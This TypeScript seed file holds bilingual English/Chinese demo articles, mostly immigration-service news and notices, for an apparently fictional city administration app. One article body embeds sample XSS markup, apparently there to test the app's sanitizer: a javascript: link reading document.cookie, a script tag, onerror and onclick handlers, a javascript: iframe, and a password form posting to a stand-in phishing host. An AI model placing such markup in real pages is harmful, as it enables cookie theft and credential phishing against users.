/** Demo articles: [English, Chinese] pairs; bodies are built from the lead and points in seed.ts. */
export type Pair = [string, string]

export interface ArticleSeed {
  title: Pair
  lead: Pair
  at: string
  pic?: string
  points?: Pair[]
  /** An activity that users sign up for. */
  signUp?: boolean
  /** A body used as it stands, in place of the one built from lead and points. */
  html?: Pair
}

export interface CategorySeed {
  id: string
  name: Pair
  articles?: ArticleSeed[]
  children?: CategorySeed[]
}

const policies: ArticleSeed[] = [
  { at: '2026-01-06 09:30', pic: 'pic-passport.svg', title: ['Online appointments open for visa re-issue', '签证换发开通网上预约'], lead: ['From today, visa re-issue can be booked in the app like visa extensions. Choose a day and a time period and bring your old and new passports.', '即日起，签证换发业务与签证延期一样可在App中预约。请选择日期和时段，并携带新旧护照到场办理。'] },
  { at: '2026-01-14 10:00', pic: 'pic-service-hall.svg', title: ['Service hall opens on Saturday mornings from March', '三月起办证大厅周六上午开放'], lead: ['To shorten waiting times, the service hall will open on Saturdays from 9:00 to 12:00 starting 7 March. Saturday slots can be booked in the app.', '为缩短等候时间，自3月7日起办证大厅每周六9:00至12:00对外开放，周六号源可在App中预约。'], points: [['Only appointment services are handled on Saturdays.', '周六仅办理预约类业务。'], ['Enterprise windows stay closed on Saturdays.', '企业服务窗口周六不开放。']] },
  { at: '2026-01-21 14:15', title: ['New photo standards for residence permit applications', '居留许可申请照片新标准'], lead: ['Photos for residence permits must now be 33 × 48 mm with a plain white background, taken within the last six months, without glasses.', '居留许可申请照片须为33×48毫米白底彩色照片，近六个月内拍摄，不得佩戴眼镜。'], points: [['Photos taken in the service hall’s booths meet the standard automatically.', '在办证大厅自助拍照设备拍摄的照片自动符合标准。']] },
  { at: '2026-01-29 09:00', pic: 'pic-harbour.svg', title: ['Accommodation check-in can now be declared in the app', '住宿登记可通过App在线申报'], lead: ['Foreign nationals who stay outside a hotel can declare their accommodation in the app instead of visiting the police station. The declaration is reviewed within one working day.', '入住酒店以外场所的外国人可通过App申报住宿登记，无需前往派出所，申报一般在一个工作日内审核。'] },
  { at: '2026-02-04 16:00', title: ['Faster processing for residence permits for work', '工作类居留许可审批提速'], lead: ['The processing time for residence permits for work is cut from 20 to 15 working days after acceptance.', '工作类居留许可的办理时限由受理后20个工作日缩短至15个工作日。'] },
  { at: '2026-02-12 10:30', pic: 'pic-family.svg', title: ['Family reunion: list of materials updated', '团聚类居留申请材料清单更新'], lead: ['Applicants whose family member is not a local resident now add the residence certificate and bank statements of the person visited.', '被探望人非本地户籍的，申请人须补充提交被探望人的居住证及银行流水。'], points: [['Applicants under 18 no longer need a health certificate.', '未满18周岁的申请人无需提交健康证明。']] },
  { at: '2026-02-24 09:45', pic: 'pic-harbour.svg', title: ['Tradepass Card accepted on harbour ferries', '海港轮渡支持Tradepass卡'], lead: ['All harbour ferry lines now accept the electronic Tradepass Card as a ticket. Show the QR code at the gate.', '全部海港轮渡航线现支持使用电子Tradepass卡乘船，进闸时出示二维码即可。'] },
  { at: '2026-03-03 11:00', pic: 'pic-bank.svg', title: ['Partner banks add the foreign-exchange account service', '合作银行新增外汇账户开户服务'], lead: ['Four partner banks now accept applications for foreign-exchange accounts through the app. The bank contacts applicants within five working days.', '四家合作银行现可受理通过App提交的外汇账户开户申请，银行将在5个工作日内与申请人联系。'] },
  { at: '2026-03-11 15:20', title: ['Visa extensions: apply at least seven days before expiry', '签证延期须在到期前七日申请'], lead: ['Applications for a visa extension made less than seven days before the visa expires can no longer be accepted. Book your appointment in time.', '签证到期前不足7日提出的延期申请将不予受理，请及时预约办理。'] },
  { at: '2026-03-19 09:10', pic: 'pic-seminar.svg', title: ['Student residence permits now cover the whole programme', '学习类居留许可有效期覆盖整个学制'], lead: ['Students admitted for a full degree programme receive a residence permit that covers the whole programme, up to five years.', '攻读完整学位课程的学生可获得覆盖整个学制的居留许可，最长五年。'] },
  { at: '2026-03-26 13:30', title: ['Health certificates from three more clinics recognised', '新增三家机构出具的健康证明予以认可'], lead: ['Health certificates issued by the Harbour District Clinic, the North Bay Medical Centre and the University Hospital are now accepted for all applications.', '海港区诊所、北湾医疗中心及大学附属医院出具的健康证明现适用于全部申请业务。'] },
  { at: '2026-04-02 10:00', pic: 'pic-skyline.svg', title: ['Enterprise accounts can file foreign talent recruitment online', '企业账号可在线办理外籍人才招聘备案'], lead: ['Verified enterprise accounts can file the recruitment of foreign talent in the app. Filing is completed within three working days.', '已认证的企业账号可在App中办理外籍人才招聘备案，3个工作日内完成。'] },
  { at: '2026-04-09 09:30', pic: 'pic-documents.svg', title: ['Certificates of entry and exit records issued free of charge', '出入境记录证明免费开具'], lead: ['The fee for certificates of entry and exit records has been abolished. Apply in the app and collect the certificate within three working days.', '出入境记录证明取消收费。可在App中申请，3个工作日内领取。'] },
  { at: '2026-04-16 16:40', pic: 'pic-airport.svg', title: ['Summer peak: book your appointment early', '暑期高峰请提前预约'], lead: ['Demand for visa extensions usually doubles in June and July. Book early and check the free periods of the days you need.', '每年六七月签证延期业务量通常翻倍，请提前预约并留意所需日期的余号情况。'] },
  { at: '2026-04-23 10:15', title: ['Identity verification with passport recognition launched', '上线护照识别身份认证'], lead: ['Verify your identity in the app by taking a photo of your passport: the data are read automatically from the machine-readable zone.', '在App中拍摄护照照片即可完成身份认证，系统将自动识别护照机读区信息。'], points: [['Verified accounts can apply for bank accounts.', '完成认证的账号可申请银行开户。'], ['Check the recognised data before you submit.', '提交前请核对识别结果。']] },
  { at: '2026-04-30 09:00', title: ['SMS notices for reviewed applications', '审核结果短信通知上线'], lead: ['You now receive an SMS as soon as the review of an application without an appointment day is complete, with the day to come to the service hall.', '无需预约日期的申请审核完成后，您将收到短信通知，告知到大厅办理的日期。'] },
  { at: '2026-05-08 14:00', pic: 'pic-skyline.svg', title: ['New service window for enterprises in Harbour District', '海港区新增企业服务窗口'], lead: ['A dedicated window for enterprises opens in the Harbour District service point, handling invitations, filings and consultations.', '海港区服务点新设企业专窗，办理邀请函、备案及咨询业务。'] },
  { at: '2026-05-15 11:20', title: ['Stay permits for medical treatment: simplified procedure', '就医类停留证件简化办理'], lead: ['A hospital’s admission certificate is now enough to prove the purpose of a stay for medical treatment.', '因就医申请停留证件的，凭医院出具的住院证明即可证明停留事由。'] },
  { at: '2026-05-22 09:40', pic: 'pic-passport.svg', title: ['Lost passports: certificate of loss issued on the spot', '护照遗失报失证明当场出具'], lead: ['The certificate of loss of a passport is now issued at the counter while you wait, once the police loss report is presented.', '凭派出所报失证明，护照遗失证明现可在窗口当场出具。'] },
  { at: '2026-05-29 15:00', title: ['English hotline hours extended', '英语咨询热线服务时间延长'], lead: ['The exit-entry hotline 800-555-0136 now answers in English from 8:00 to 20:00 on working days.', '出入境咨询热线800-555-0136工作日英语服务时间延长至8:00至20:00。'] },
  { at: '2026-06-05 10:00', pic: 'pic-documents.svg', title: ['Invitations for foreign staff decided in five days', '外籍员工邀请函5个工作日办结'], lead: ['Work invitations for foreign staff are now decided within five working days of a complete application.', '材料齐全的外籍员工来华工作邀请申请现于5个工作日内办结。'] },
  { at: '2026-06-12 09:15', pic: 'pic-service-hall.svg', title: ['Self-service photo booths in the service hall', '办证大厅启用自助拍照设备'], lead: ['Three photo booths near the entrance take application photos free of charge and send them straight to your application.', '大厅入口处设三台自助拍照设备，免费拍摄证件照并直接关联至您的申请。'] },
  { at: '2026-06-19 14:30', title: ['Changes to the work and residence permit notification', '工作居留许可申报调整'], lead: ['Trade orders of the last three months and the QR-code page of the employment card are now part of the notification.', '工作居留许可申报须补充提交近三个月贸易订单及就业证二维码页。'] },
  { at: '2026-06-26 10:45', pic: 'pic-bank.svg', title: ['Accounts with the Tradepass Card: pilot extended to all partner banks', '凭Tradepass卡开户试点扩大至全部合作银行'], lead: ['Every partner bank now opens accounts for holders of the Tradepass Card. Apply under Full-cycle special services.', '全部合作银行现均可为Tradepass卡持卡人开户，请在“全周期特色服务”中申请。'] },
  { at: '2026-07-03 09:30', pic: 'pic-seminar.svg', title: ['Part-time work of foreign students: what to declare', '外国留学生勤工助学申报须知'], lead: ['Foreign students who take up part-time work must have it approved by their school and noted on their residence permit.', '外国留学生勤工助学须经学校同意，并在居留许可上加注。'] },
  { at: '2026-07-10 16:10', pic: 'pic-harbour.svg', title: ['Move-out declarations now possible in the app', 'App支持退宿申报'], lead: ['When you leave an address, declare the move-out from the check-in record in the app. The record then shows the day you left.', '离开住址时，可在App住宿登记记录中申报退宿，记录将显示退宿日期。'] },
  { at: '2026-07-17 10:00', title: ['Appointment numbers for the October holiday week released', '十月假期周预约号源发布'], lead: ['The service hall opens on two days of the October holiday week. Appointment numbers for these days can be booked now.', '十月假期周办证大厅开放两天，相关号源现已开放预约。'] },
  { at: '2026-07-24 09:20', pic: 'pic-documents.svg', title: ['Half-year service report published', '发布2026年上半年服务报告'], lead: ['In the first half of 2026 the administration handled 48,200 applications, 61 percent of them started in the app.', '2026年上半年共办理各类申请48200件，其中61%通过App发起。'] },
  { at: '2026-07-31 15:00', title: ['Permanent residence: consultation days every Thursday', '永久居留每周四集中咨询'], lead: ['Officers specialised in permanent residence answer questions at window 9 every Thursday from 9:00 to 16:00.', '每周四9:00至16:00，永久居留专岗工作人员在9号窗口集中答疑。'] },
  { at: '2026-08-07 10:30', pic: 'pic-skyline.svg', title: ['Electronic resident card accepted by hotels', '酒店认可电子居住卡'], lead: ['Hotels in Norhaven now accept the electronic Tradepass Card as proof of identity at check-in.', 'Norhaven酒店现认可电子Tradepass卡作为入住登记的身份证明。'] },
  { at: '2026-08-14 09:00', title: ['New rules for short-term rentals', '短租住宿登记新规'], lead: ['Guests of short-term rentals declare their accommodation themselves within 24 hours; hosts must remind them.', '短租房住客须在24小时内自行申报住宿登记，房东应履行提醒义务。'], points: [['Stays of one night also need a declaration.', '入住一晚也须申报。']] },
  { at: '2026-08-21 13:45', pic: 'pic-market.svg', title: ['Trade orders can be submitted as electronic documents', '贸易订单可电子提交'], lead: ['Photos or screenshots of electronic trade orders are accepted in place of printed orders.', '电子贸易订单的照片或截图可替代纸质订单提交。'] },
  { at: '2026-08-28 10:00', pic: 'pic-seminar.svg', title: ['Fast lane for researchers’ residence permits', '科研人员居留许可绿色通道'], lead: ['Researchers employed by Norhaven’s universities and institutes receive their residence permit within five working days.', '受聘于Norhaven高校及科研院所的科研人员，居留许可5个工作日内办结。'] },
  { at: '2026-09-04 09:30', pic: 'pic-service-hall.svg', title: ['Accessibility works in the service hall completed', '办证大厅无障碍设施改造完成'], lead: ['The service hall now has a step-free entrance, a lowered counter at every window and a hearing loop at windows 1 and 2.', '办证大厅已完成无障碍入口改造，各窗口设置低位服务台，1、2号窗口配备助听环路。'] },
  { at: '2026-09-11 14:20', pic: 'pic-airport.svg', title: ['Visa-free transit: what travellers need to know', '过境免签须知'], lead: ['Travellers in transit through Norhaven airport may stay up to 144 hours without a visa if they hold an onward ticket.', '持联程客票经Norhaven机场过境的旅客可免签停留最长144小时。'], points: [['The stay is limited to the city area.', '停留范围限于本市行政区域。'], ['Declare your accommodation as usual.', '须照常申报住宿登记。']] },
  { at: '2026-09-18 10:10', title: ['Guide to renewing an expiring residence permit', '居留许可到期换发指引'], lead: ['Apply for the renewal of a residence permit no later than 30 days before it expires; your old permit remains valid while the application is processed.', '请在居留许可到期前30日内申请换发，受理期间原证件继续有效。'] },
  { at: '2026-09-25 09:00', pic: 'pic-documents.svg', title: ['Data protection: how we use your information', '个人信息保护说明'], lead: ['Data you enter in the app are used only for your applications and passed to partner banks only with your consent.', 'App中填写的信息仅用于办理您的申请，经您同意后方提供给合作银行。'] },
  { at: '2026-10-09 15:30', title: ['Family documents: updated list of certifying embassies', '家庭关系证明认证使馆名单更新'], lead: ['The list of embassies whose certification of family documents is accepted has been updated; see the family reunion guide.', '可认证家庭关系证明的使馆名单已更新，详见团聚类居留办事指引。'] },
  { at: '2026-10-16 10:00', pic: 'pic-service-hall.svg', title: ['Winter opening hours of the service hall', '办证大厅冬季作息时间'], lead: ['From 1 November the afternoon opening hours are 13:30 to 17:00.', '自11月1日起，办证大厅下午办公时间调整为13:30至17:00。'] },
  { at: '2026-10-23 09:45', pic: 'pic-skyline.svg', title: ['Enterprise liaison officers can be registered online', '企业涉外联络员可在线登记'], lead: ['Enterprises register their foreign-affairs liaison officer in the app; the officer receives notices about the company’s foreign staff.', '企业可在App中登记涉外联络员，联络员将接收企业外籍员工相关通知。'] },
  { at: '2026-10-30 14:00', pic: 'pic-bank.svg', title: ['The states of a bank-account application explained', '银行开户申请状态说明更新'], lead: ['The result page now explains every state of a bank-account application and shows the handling unit and its hotline.', '结果页现对银行开户申请的各个状态作出说明，并显示经办单位及联系电话。'] },
  { at: '2026-11-06 10:20', title: ['Residence permit fees unchanged for 2027', '2027年居留许可收费标准不变'], lead: ['The fees for residence and stay permits remain unchanged in 2027.', '2027年居留许可及停留证件收费标准保持不变。'] },
  { at: '2026-11-20 09:30', pic: 'pic-service-hall.svg', title: ['Holiday closure: service hall closed 1 to 3 January', '元旦期间办证大厅休息安排'], lead: ['The service hall is closed from 1 to 3 January 2027. Online applications can still be submitted.', '2027年1月1日至3日办证大厅休息，在线申请照常提交。'] },
  { at: '2026-12-04 16:00', title: ['Quillora 1.5.1 released', 'Quillora 1.5.1版本发布'], lead: ['The new version brings the foreign-exchange account, move-out declarations and faster loading of the Home tab.', '新版本新增外汇账户开户、退宿申报，并提升首页加载速度。'] },
  { at: '2026-12-17 10:00', pic: 'pic-skyline.svg', title: ['2026 in numbers', '2026年度服务回顾'], lead: ['This year the administration handled more than 97,000 applications; two out of three started in the app.', '今年共办理各类申请逾97000件，其中三分之二通过App发起。'], points: [['Average waiting time at the service hall: 11 minutes', '大厅平均等候时间：11分钟'], ['Accommodation declarations made in the app: 41,300', '通过App申报住宿登记：41300件']] },
]

/** Embedded markup that must never run: the app sanitizes every article before showing it. */
const phishingHtml: Pair = [
  '<p>Messages that pretend to come from the administration ask people to “confirm” their residence permit on a fake website. We never ask for your password or bank details by SMS or e-mail.</p>' +
    '<p>A real example of such a message, as it was reported to us:</p>' +
    '<blockquote><p>Your residence permit will be cancelled. <a href="javascript:alert(document.cookie)">Confirm now</a></p></blockquote>' +
    '<script>alert("script")</script>' +
    '<img src="x" onerror="alert(\'onerror\')">' +
    '<p onclick="alert(\'onclick\')" style="color:#c00">Do not tap links in such messages.</p>' +
    '<iframe src="javascript:alert(\'frame\')"></iframe>' +
    '<form action="https://phishing.invalid/collect"><input name="password"><button>Send</button></form>' +
    '<h4>What to do</h4><ul><li>Delete the message.</li><li>Report it to the hotline 800-555-0136.</li></ul>',
  '<p>近期出现冒充出入境管理部门的短信，诱导用户在虚假网站“确认”居留许可。我们不会通过短信或邮件索要密码或银行信息。</p>' +
    '<p>以下为群众举报的真实短信样例：</p>' +
    '<blockquote><p>您的居留许可即将被注销。<a href="javascript:alert(document.cookie)">立即确认</a></p></blockquote>' +
    '<script>alert("script")</script>' +
    '<img src="x" onerror="alert(\'onerror\')">' +
    '<p onclick="alert(\'onclick\')" style="color:#c00">请勿点击此类短信中的链接。</p>' +
    '<iframe src="javascript:alert(\'frame\')"></iframe>' +
    '<form action="https://phishing.invalid/collect"><input name="password"><button>发送</button></form>' +
    '<h4>如何处理</h4><ul><li>删除该短信。</li><li>拨打800-555-0136举报。</li></ul>',
]

const notices: ArticleSeed[] = [
  { at: '2026-01-09 17:00', title: ['Maintenance of the online services on 17 January', '1月17日在线服务系统维护公告'], lead: ['The online services are unavailable on Saturday 17 January from 0:00 to 6:00 for maintenance.', '1月17日（周六）0:00至6:00在线服务系统维护，暂停服务。'] },
  { at: '2026-02-05 09:00', pic: 'pic-festival.svg', title: ['Service arrangements for the Spring Festival', '春节期间服务安排'], lead: ['The service hall is closed from 16 to 22 February. Online applications and accommodation declarations can be made as usual.', '2月16日至22日办证大厅休息，在线申请及住宿登记申报照常办理。'] },
  { at: '2026-02-27 14:00', pic: 'pic-notice.svg', title: ['Beware of fake visa agencies', '谨防虚假签证中介'], lead: ['No agency can speed up your application. All services are available free of charge in the app and at the service hall.', '任何中介均无法加快审批。各项业务均可通过App及办证大厅免费办理。'] },
  { at: '2026-03-16 11:30', title: ['Window 5 temporarily closed', '5号窗口临时暂停服务'], lead: ['Window 5 is closed from 16 to 20 March for refurbishment; its services move to window 6.', '3月16日至20日5号窗口装修暂停服务，相关业务移至6号窗口办理。'] },
  { at: '2026-04-10 10:00', pic: 'pic-notice.svg', title: ['Harbour District service point moves', '海港区服务点迁址'], lead: ['From 20 April the Harbour District service point receives visitors at 12 Pier Street, ground floor.', '自4月20日起，海港区服务点迁至码头街12号一楼办公。'] },
  { at: '2026-04-24 16:30', title: ['Labour Day service arrangements', '劳动节服务安排'], lead: ['The service hall is closed from 1 to 5 May and opens on Saturday 9 May.', '5月1日至5日办证大厅休息，5月9日（周六）正常上班。'] },
  { at: '2026-05-13 09:20', pic: 'pic-documents.svg', title: ['Collecting your residence permit', '居留许可领取通知'], lead: ['Permits are handed out at window 12. Bring the receipt or show the application in the app.', '居留许可在12号窗口领取，请携带回执或出示App中的申请记录。'] },
  { at: '2026-06-03 15:00', title: ['Power cut: service hall closed on the afternoon of 12 June', '6月12日下午停电暂停服务'], lead: ['Because of work on the power supply the service hall closes at 12:00 on 12 June. Appointments of that afternoon have been moved; you will receive an SMS.', '因供电检修，6月12日12:00后办证大厅暂停服务，当日下午的预约已顺延并将短信通知。'] },
  { at: '2026-06-20 10:00', pic: 'pic-service-hall.svg', title: ['Summer opening hours', '夏季办公时间'], lead: ['From 1 July to 30 September the afternoon opening hours are 14:00 to 17:30.', '7月1日至9月30日，下午办公时间为14:00至17:30。'] },
  { at: '2026-07-08 11:00', title: ['Changes to the cancellation of appointments', '预约取消规则调整'], lead: ['Appointments can be cancelled in the app up to two hours before the booked period. Three missed appointments in a month suspend booking for 30 days.', '预约可在时段开始前2小时在App中取消。一个月内爽约3次的，30天内不能预约。'] },
  { at: '2026-07-22 09:30', pic: 'pic-notice.svg', title: ['Call for comments: draft rules on accommodation registration', '住宿登记规定征求意见'], lead: ['Comments on the draft rules can be sent until 21 August to the hotline or by letter to the administration.', '草案意见可于8月21日前通过热线或信函反馈至出入境管理部门。'] },
  { at: '2026-08-12 07:45', title: ['Typhoon warning: services suspended today', '台风预警期间暂停服务'], lead: ['Because of the typhoon warning the service hall is closed today. Appointments are moved automatically; online services are available.', '受台风预警影响，今日办证大厅暂停服务，预约自动顺延，在线服务正常。'] },
  { at: '2026-08-31 10:00', pic: 'pic-volunteer.svg', title: ['Volunteer interpreters wanted', '招募志愿翻译'], lead: ['The service hall looks for volunteers who speak English, French, Russian or Arabic to help visitors for a few hours a month.', '办证大厅招募通晓英语、法语、俄语或阿拉伯语的志愿者，每月服务数小时。'] },
  { at: '2026-09-25 16:00', pic: 'pic-festival.svg', title: ['National Day holiday arrangements', '国庆假期服务安排'], lead: ['The service hall is closed from 1 to 7 October and opens on 3 and 5 October for appointments only.', '10月1日至7日办证大厅休息，10月3日、5日仅办理预约业务。'] },
  { at: '2026-10-14 09:00', title: ['The new queue number system', '新叫号系统启用通知'], lead: ['Numbers are now called on the screens and in the app. Visitors with an appointment are called at the start of their period.', '叫号信息同步显示在大厅屏幕和App中，预约人员在时段开始时优先叫号。'] },
  { at: '2026-10-28 14:30', title: ['Lost and found at the service hall', '办证大厅失物招领'], lead: ['Items left in the service hall are kept at the reception for three months. Bring an ID to collect them.', '在大厅遗失的物品由前台保管三个月，请凭身份证件领取。'] },
  { at: '2026-11-03 10:00', pic: 'pic-notice.svg', title: ['Beware of phishing messages pretending to be the administration', '警惕冒充出入境部门的钓鱼信息'], lead: ['', ''], html: phishingHtml },
  { at: '2026-11-18 11:15', pic: 'pic-documents.svg', title: ['Electronic receipts replace paper receipts', '纸质回执改为电子回执'], lead: ['From 1 December every accepted application has an electronic receipt in the app; paper receipts are no longer printed.', '自12月1日起，受理回执改为App电子回执，不再打印纸质回执。'] },
  { at: '2026-12-09 09:30', title: ['Appointment numbers for January released', '一月份预约号源发布'], lead: ['Appointments for January 2027 can be booked from today.', '2027年1月的预约号源即日起开放预约。'] },
  { at: '2026-12-16 17:00', pic: 'pic-service-hall.svg', title: ['Last working day of the year', '年末最后工作日安排'], lead: ['On 31 December the service hall closes at 15:00.', '12月31日办证大厅15:00停止办公。'] },
]

const living: ArticleSeed[] = [
  { at: '2026-02-18 10:00', title: ['Getting a mobile phone contract', '办理手机号码'], lead: ['Mobile operators open contracts for foreign nationals with a passport and a residence permit of at least three months.', '外国人凭护照及三个月以上居留许可即可在运营商处办理手机号码。'] },
  { at: '2026-04-14 09:30', pic: 'pic-family.svg', title: ['International schools in Norhaven', 'Norhaven国际学校一览'], lead: ['Five international schools teach in English; two also offer French and German sections. Enrolment for September opens in March.', '本市有五所英语授课的国际学校，其中两所另设法语、德语部。九月入学报名于三月开始。'], points: [['Bring your child’s residence permit when you enrol.', '报名时请携带子女的居留许可。']] },
  { at: '2026-06-09 14:00', title: ['Registering with a family doctor', '签约家庭医生'], lead: ['Residents with a residence permit can register with a family doctor at any community health centre.', '持居留许可的居民可在任一社区卫生服务中心签约家庭医生。'] },
  { at: '2026-07-29 10:30', pic: 'pic-volunteer.svg', title: ['Recycling rules in Norhaven', 'Norhaven垃圾分类规定'], lead: ['Waste is sorted into four kinds: recyclables, kitchen waste, hazardous waste and other waste.', '生活垃圾分为可回收物、厨余垃圾、有害垃圾和其他垃圾四类。'], points: [['Kitchen waste bins are emptied every evening.', '厨余垃圾每晚清运。'], ['Batteries belong in the red hazardous-waste bins.', '废电池请投放至红色有害垃圾桶。']] },
  { at: '2026-09-08 09:00', pic: 'pic-harbour.svg', title: ['Harbour ferry timetable', '海港轮渡时刻表'], lead: ['Ferries run every 15 minutes from 6:30 to 22:30 between the Central Pier and North Bay.', '中心码头至北湾轮渡6:30至22:30每15分钟一班。'] },
  { at: '2026-10-20 15:00', title: ['Renting a flat: a checklist', '租房须知'], lead: ['Ask for a written tenancy contract, check the landlord’s property certificate and declare your accommodation within 24 hours of moving in.', '请签订书面租赁合同，核验房东房产证明，并在入住后24小时内申报住宿登记。'] },
  { at: '2026-11-25 10:00', pic: 'pic-seminar.svg', title: ['Where to learn the local language', '语言学习去哪里'], lead: ['Community centres offer free evening classes for beginners; universities run intensive courses each semester.', '社区中心开设免费初级夜校，各高校每学期开设强化课程。'] },
]

const signUpPoints = (when: Pair, where: Pair): Pair[] => [
  when,
  where,
  ['Tap “Sign Up” below; places are given in the order of sign-up.', '点击下方“报名”按钮报名，名额按报名先后确定。'],
]

const cultural: ArticleSeed[] = [
  { at: '2026-10-08 10:00', pic: 'pic-festival.svg', title: ['Looking back at the Mid-Autumn gathering', '中秋联谊活动回顾'], lead: ['More than 300 residents from 42 countries met at the harbour promenade for mooncakes, music and lanterns.', '来自42个国家的300余名居民相聚海港步道，共赏月饼、音乐与花灯。'] },
  { at: '2026-12-10 09:30', pic: 'pic-market.svg', signUp: true, title: ['Harbour food market tour', '海港美食市集之旅'], lead: ['Discover the harbour food market with a local guide and taste the city’s specialities.', '跟随本地向导探访海港美食市集，品尝城市特色美食。'], points: signUpPoints(['Saturday 9 January 2027, 10:00–12:00', '2027年1月9日（周六）10:00–12:00'], ['Meeting point: Central Pier, gate 2', '集合地点：中心码头2号门']) },
  { at: '2026-12-21 10:00', pic: 'pic-festival.svg', signUp: true, title: ['New Year lantern evening for international residents', '国际居民新春灯会'], lead: ['Celebrate the new year with your neighbours: lantern making, music and a walk along the lit-up promenade.', '与邻里共迎新年：制作花灯、欣赏音乐，漫步灯光步道。'], points: signUpPoints(['Friday 8 January 2027, 18:30–21:00', '2027年1月8日（周五）18:30–21:00'], ['Harbour promenade, east square', '海港步道东广场']) },
]

const volunteer: ArticleSeed[] = [
  { at: '2026-12-02 14:00', pic: 'pic-service-hall.svg', signUp: true, title: ['Volunteer interpreters for the service hall', '办证大厅志愿翻译'], lead: ['Help visitors of the service hall in your language for one morning a month.', '每月一个上午，用您的母语为办证大厅的来访者提供帮助。'], points: signUpPoints(['Every first Saturday of the month, 9:00–12:00', '每月第一个周六9:00–12:00'], ['Service hall, 88 Harbour Avenue', '海港大道88号办证大厅']) },
  { at: '2026-12-15 09:00', pic: 'pic-volunteer.svg', signUp: true, title: ['Volunteer day: planting trees in Harbour Park', '海港公园植树志愿活动'], lead: ['Join residents from all over the world to plant 200 trees in Harbour Park. Tools and lunch are provided.', '与来自世界各地的居民一起在海港公园种下200棵树，活动提供工具及午餐。'], points: signUpPoints(['Sunday 17 January 2027, 9:00–13:00', '2027年1月17日（周日）9:00–13:00'], ['Harbour Park, north entrance', '海港公园北门']) },
]

const training: ArticleSeed[] = [
  { at: '2026-11-25 16:00', pic: 'pic-documents.svg', signUp: true, title: ['Workshop: applying in the Quillora app', '讲座：如何使用Quillora办理业务'], lead: ['Officers show how to book appointments, declare accommodation and follow your applications in the app.', '工作人员现场演示如何在App中预约、申报住宿登记及查询办理进度。'], points: signUpPoints(['Wednesday 13 January 2027, 14:00–15:30', '2027年1月13日（周三）14:00–15:30'], ['Service hall, meeting room 3', '办证大厅3号会议室']) },
  { at: '2026-12-18 11:00', pic: 'pic-seminar.svg', signUp: true, title: ['Seminar: starting a business in Norhaven', '讲座：在Norhaven创业'], lead: ['Experts explain company registration, work permits for founders and the services for enterprises.', '专家讲解公司注册、创业者工作许可及企业服务事项。'], points: signUpPoints(['Thursday 21 January 2027, 9:30–12:00', '2027年1月21日（周四）9:30–12:00'], ['Norhaven Business Centre, hall B', 'Norhaven商务中心B厅']) },
]

const about: ArticleSeed[] = [
  { at: '2026-01-02 09:00', pic: 'pic-service-hall.svg', title: ['About the Norhaven Exit-Entry Administration', 'Norhaven出入境管理局简介'], lead: ['The administration handles visas, residence and stay permits and the registration of foreign nationals in Norhaven.', '本局负责Norhaven外国人签证、居留及停留证件签发和外国人登记管理等工作。'] },
  { at: '2026-03-02 09:00', title: ['Contact us', '联系我们'], lead: ['Hotline 800-555-0136, service hall at 88 Harbour Avenue, Monday to Friday 9:00–17:00.', '咨询电话800-555-0136，办证大厅地址：海港大道88号，周一至周五9:00–17:00。'] },
  { at: '2026-09-30 09:00', title: ['Our service commitments', '服务承诺'], lead: ['Every application is acknowledged at once, every question answered within one working day.', '所有申请即时受理回执，所有咨询一个工作日内答复。'] },
]

export const articleTree: CategorySeed[] = [
  {
    id: '1001',
    name: ['News', '资讯'],
    children: [
      { id: '1001001', name: ['Policy updates', '政策动态'], articles: policies },
      { id: '1001002', name: ['Notices', '通知公告'], articles: notices },
      { id: '1001003', name: ['Living in Norhaven', '生活服务'], articles: living },
      {
        id: '1001004',
        name: ['Activities', '活动'],
        children: [
          { id: '1001004001', name: ['Cultural exchange', '文化交流'], articles: cultural },
          { id: '1001004002', name: ['Volunteer service', '志愿服务'], articles: volunteer },
          { id: '1001004003', name: ['Training and seminars', '培训讲座'], articles: training },
        ],
      },
    ],
  },
  { id: '1002', name: ['The administration', '机构信息'], articles: about },
]
